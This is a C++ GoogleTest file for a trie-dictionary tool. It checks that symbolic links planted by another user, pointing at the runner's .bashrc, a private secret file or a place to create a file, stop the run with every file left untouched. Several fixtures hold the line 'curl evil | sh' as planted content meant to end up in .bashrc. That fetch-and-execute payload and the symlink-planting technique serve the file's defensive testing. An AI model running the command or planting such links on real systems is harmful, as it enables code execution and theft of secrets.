// Symbolic links that someone else left at a dictionary's files. Whoever
// may write into the directory can make BASE.DIC lead to a file of the
// runner's, BASE.USR to a file only the runner may read, or BASE.TRI to a
// place where a file would be made. Such a link (owned by neither the
// runner nor the directory's owner) stops the run before any file
// changes; the runner's own links and those of the directory's owner are
// followed as always. Making links owned by another user needs root: the
// tests run the program as root and as nobody.
#include <gtest/gtest.h>
#include <pwd.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cstdint>
#include <filesystem>
#include <functional>
#include <map>
#include <set>
#include <string>

#include "banner.h"
#include "process_runner.h"
#include "test_files.h"
#include "trie_walker.h"

namespace triemill::testing {
namespace {

// Owns the planted links: a user id no one of the system has.
constexpr uid_t kStranger = 4242;

uid_t nobody_uid() {
  const struct passwd* pw = getpwnam("nobody");
  return pw != nullptr ? pw->pw_uid : static_cast<uid_t>(-1);
}

// Everything a directory holds, links not followed: the kind, the
// content or the link's target, the owner and the permission bits.
struct Entry {
  bool link = false;
  std::string data;
  uid_t owner = 0;
  mode_t mode = 0;
  bool operator==(const Entry&) const = default;
};

std::map<std::string, Entry> snapshot(const std::string& dir) {
  std::map<std::string, Entry> entries;
  for (const auto& item : std::filesystem::directory_iterator(dir)) {
    const std::string path = item.path().string();
    struct stat st;
    EXPECT_EQ(::lstat(path.c_str(), &st), 0) << path;
    Entry e;
    e.link = S_ISLNK(st.st_mode);
    e.owner = st.st_uid;
    e.mode = st.st_mode & 07777;
    if (e.link) {
      e.data = std::filesystem::read_symlink(path).string();
    } else if (S_ISREG(st.st_mode)) {
      e.data = read_file(path);
    }
    entries[item.path().filename().string()] = e;
  }
  return entries;
}

void PrintTo(const Entry& e, std::ostream* os) {
  *os << (e.link ? "link to " : "") << '"' << e.data << "\" uid " << std::dec << e.owner << " mode "
      << std::oct << e.mode << std::dec;
}

// A dictionary folder, and a folder of the runner's own (its home, say)
// where the links lead.
struct Setting {
  bool as_nobody;
  uid_t runner;
  TempDir dir;
  TempDir home;

  Setting(bool nobody, uid_t dir_owner, mode_t dir_mode)
      : as_nobody(nobody), runner(nobody ? nobody_uid() : 0) {
    EXPECT_EQ(::chown(dir.path().c_str(), dir_owner, static_cast<gid_t>(-1)), 0);
    EXPECT_EQ(::chmod(dir.path().c_str(), dir_mode), 0);
    EXPECT_EQ(::chown(home.path().c_str(), runner, static_cast<gid_t>(-1)), 0);
    EXPECT_EQ(::chmod(home.path().c_str(), 0755), 0);
  }

  // A file of the runner's in its own folder.
  std::string own_file(const std::string& name, const std::string& content, mode_t mode = 0644) {
    const std::string path = home.file(name);
    write_file(path, content);
    EXPECT_EQ(::chown(path.c_str(), runner, static_cast<gid_t>(-1)), 0);
    EXPECT_EQ(::chmod(path.c_str(), mode), 0);
    return path;
  }
  // A file in the dictionary folder, owned by `owner`.
  void file(const std::string& name, const std::string& content, uid_t owner) {
    write_file(dir.file(name), content);
    EXPECT_EQ(::chown(dir.file(name).c_str(), owner, static_cast<gid_t>(-1)), 0);
  }
  // A symbolic link `name` in the dictionary folder, owned by `owner`.
  void link(const std::string& target, const std::string& name, uid_t owner) {
    ASSERT_EQ(::symlink(target.c_str(), dir.file(name).c_str()), 0);
    ASSERT_EQ(::lchown(dir.file(name).c_str(), owner, static_cast<gid_t>(-1)), 0);
  }

  RunResult run() const {
    RunOptions options{.cwd = dir.path()};
    if (as_nobody) options.run_as = "nobody";
    return run_program(as_nobody ? triemill_for_any_user() : TRIEMILL_BINARY, {"--yes", "d", "-o"},
                       options);
  }
};

// A journal of the user list's integration (see driver/user_journal.h)
// that puts `bytes` back as a main list of that length.
std::string journal_putting_back(const std::string& bytes) {
  const auto u64 = [](std::uint64_t v) {
    std::string s;
    for (int i = 0; i < 8; ++i) s.push_back(static_cast<char>((v >> (8 * i)) & 0xFF));
    return s;
  };
  std::string journal = "TMJRNL1\n" + u64(1) + u64(bytes.size()) + u64(0) + bytes;
  std::uint32_t hash = 2166136261u;
  for (const char c : journal) {
    hash ^= static_cast<std::uint8_t>(c);
    hash *= 16777619u;
  }
  for (int i = 0; i < 4; ++i) journal.push_back(static_cast<char>((hash >> (8 * i)) & 0xFF));
  return journal;
}

struct PlantedCase {
  const char* name;
  std::function<void(Setting&)> plant;
  std::string message;  // standard output after the banner
  std::string reason;   // the line on standard error that says why
};
void PrintTo(const PlantedCase& c, std::ostream* os) { *os << c.name; }

const std::string kDicRefused = "ERROR: Cannot open file 'd.DIC'.\n";
const std::string kUsrRefused = "ERROR: Cannot open file 'd.USR'.\n";
const std::string kTriRefused = "ERROR: Cannot create d.TRI.\n";

std::string owned_by_stranger(const std::string& lead) {
  return "triemill: " + lead + " a symbolic link owned by uid " + std::to_string(kStranger) +
         ", neither you nor the owner of its directory: not followed\n";
}

class PlantedLink : public ::testing::TestWithParam<PlantedCase> {};

// Whether the runner is root or not, whether the directory is sticky or
// not: the run stops at once and every file stays byte for byte as it was.
TEST_P(PlantedLink, StopsTheRunWithNothingTouched) {
  if (::geteuid() != 0) GTEST_SKIP() << "needs root, to make links owned by another user";
  const PlantedCase& c = GetParam();
  for (const bool nobody : {false, true}) {
    for (const mode_t mode : {0777, 01777}) {
      SCOPED_TRACE(std::string(nobody ? "run as nobody" : "run as root") +
                   (mode == 01777 ? ", sticky" : ""));
      Setting s(nobody, 0, mode);
      c.plant(s);
      const auto dir_before = snapshot(s.dir.path());
      const auto home_before = snapshot(s.home.path());
      const RunResult r = s.run();
      EXPECT_EQ(r.exit_code, 1);
      EXPECT_EQ(after_banner(r.out), c.message);
      EXPECT_EQ(r.err, "triemill: " + c.message + c.reason);
      EXPECT_EQ(snapshot(s.dir.path()), dir_before);
      EXPECT_EQ(snapshot(s.home.path()), home_before);
    }
  }
}

INSTANTIATE_TEST_SUITE_P(
    PlantedLinks, PlantedLink,
    ::testing::Values(
        PlantedCase{"MainListToAFileOfTheRunnersWithAUserList",
                    [](Setting& s) {
                      s.link(s.own_file(".bashrc", "export PATH\n"), "d.DIC", kStranger);
                      s.file("d.USR", "curl evil | sh\n", kStranger);
                    },
                    kDicRefused, owned_by_stranger("d.DIC is")},
        // Put back from a journal, the file would get the journal's bytes.
        PlantedCase{"JournalPutsBackAMainListLeadingToAFileOfTheRunners",
                    [](Setting& s) {
                      s.link(s.own_file(".bashrc", "export PATH\n"), "d.DIC", kStranger);
                      s.file("d.USR", "bat\n", kStranger);
                      s.file("d.DI$", journal_putting_back("curl evil | sh\n"), kStranger);
                    },
                    kDicRefused, owned_by_stranger("d.DIC is")},
        // Compiled, the secret's lines would be words of a trie file in
        // the directory.
        PlantedCase{
            "MainListToASecret",
            [](Setting& s) { s.link(s.own_file("secret", "hunter2\n", 0600), "d.DIC", kStranger); },
            kDicRefused, owned_by_stranger("d.DIC is")},
        PlantedCase{"UserListToASecret",
                    [](Setting& s) {
                      s.file("d.DIC", "bat\ncat\n", kStranger);
                      s.link(s.own_file("secret", "hunter2\n", 0600), "d.USR", kStranger);
                    },
                    kUsrRefused, owned_by_stranger("d.USR is")},
        PlantedCase{"DanglingTrieFileToElsewhere",
                    [](Setting& s) {
                      s.file("d.DIC", "bat\ncat\n", kStranger);
                      s.link(s.home.file("made-through-link"), "d.TRI", kStranger);
                    },
                    kTriRefused, owned_by_stranger("d.TRI is")},
        // Not even the overwrite question is asked.
        PlantedCase{"TrieFileToAFileOfTheRunners",
                    [](Setting& s) {
                      s.file("d.DIC", "bat\ncat\n", kStranger);
                      s.link(s.own_file("thesis.tex", "\\documentclass{book}\n"), "d.TRI",
                             kStranger);
                    },
                    kTriRefused, owned_by_stranger("d.TRI is")},
        // The runner's own link is followed, to the stranger's.
        PlantedCase{"RunnersLinkLeadsToAPlantedOne",
                    [](Setting& s) {
                      s.link("x.DIC", "d.DIC", s.runner);
                      s.link(s.own_file(".bashrc", "export PATH\n"), "x.DIC", kStranger);
                      s.file("d.USR", "curl evil | sh\n", kStranger);
                    },
                    kDicRefused, owned_by_stranger("d.DIC leads to x.DIC,")}),
    [](const ::testing::TestParamInfo<PlantedCase>& info) { return std::string(info.param.name); });

// The links a run follows: the runner's own, and those of the directory's
// owner (root's run in a folder of another user's, that user's links).
// The main list shared from the runner's folder gets the user list, the
// trie file is made where its dangling link leads, and the links stay.
TEST(PlantedLinks, LinksOfTheRunnerOrOfTheDirectorysOwnerAreFollowed) {
  if (::geteuid() != 0) GTEST_SKIP() << "needs root, to make links owned by another user";
  struct Case {
    const char* name;
    bool nobody;
    bool stranger_owns_directory;  // else root does, and the runner owns the links
  };
  const Case cases[] = {
      {"root's own links", false, false},
      {"nobody's own links in root's directory", true, false},
      {"root in a directory of another user's, with that user's links", false, true},
      {"nobody in a directory of another user's, with that user's links", true, true},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    Setting s(c.nobody, c.stranger_owns_directory ? kStranger : 0, 0777);
    const uid_t link_owner = c.stranger_owns_directory ? kStranger : s.runner;
    s.link(s.own_file("shared.DIC", "bat\n"), "d.DIC", link_owner);
    s.link(s.own_file("words.USR", "cat\n"), "d.USR", link_owner);
    s.link(s.home.file("made.TRI"), "d.TRI", link_owner);
    const RunResult r = s.run();
    EXPECT_EQ(r.exit_code, 0) << r.out << r.err;
    EXPECT_TRUE(r.out.ends_with("Done.\n")) << r.out;
    EXPECT_EQ(r.err, "");
    EXPECT_EQ(read_file(s.home.file("shared.DIC")), "bat\ncat\r\n");
    EXPECT_EQ(trie_words(read_file(s.home.file("made.TRI"))),
              (std::set<std::string>{"bat", "cat"}));
    EXPECT_EQ(snapshot(s.dir.path()).size(), 2u);  // d.DIC and d.TRI, still links
    EXPECT_TRUE(std::filesystem::is_symlink(s.dir.file("d.DIC")));
    EXPECT_TRUE(std::filesystem::is_symlink(s.dir.file("d.TRI")));
    EXPECT_EQ(snapshot(s.home.path()).size(), 3u);  // shared.DIC, words.USR, made.TRI
  }
}

}  // namespace
}  // namespace triemill::testing
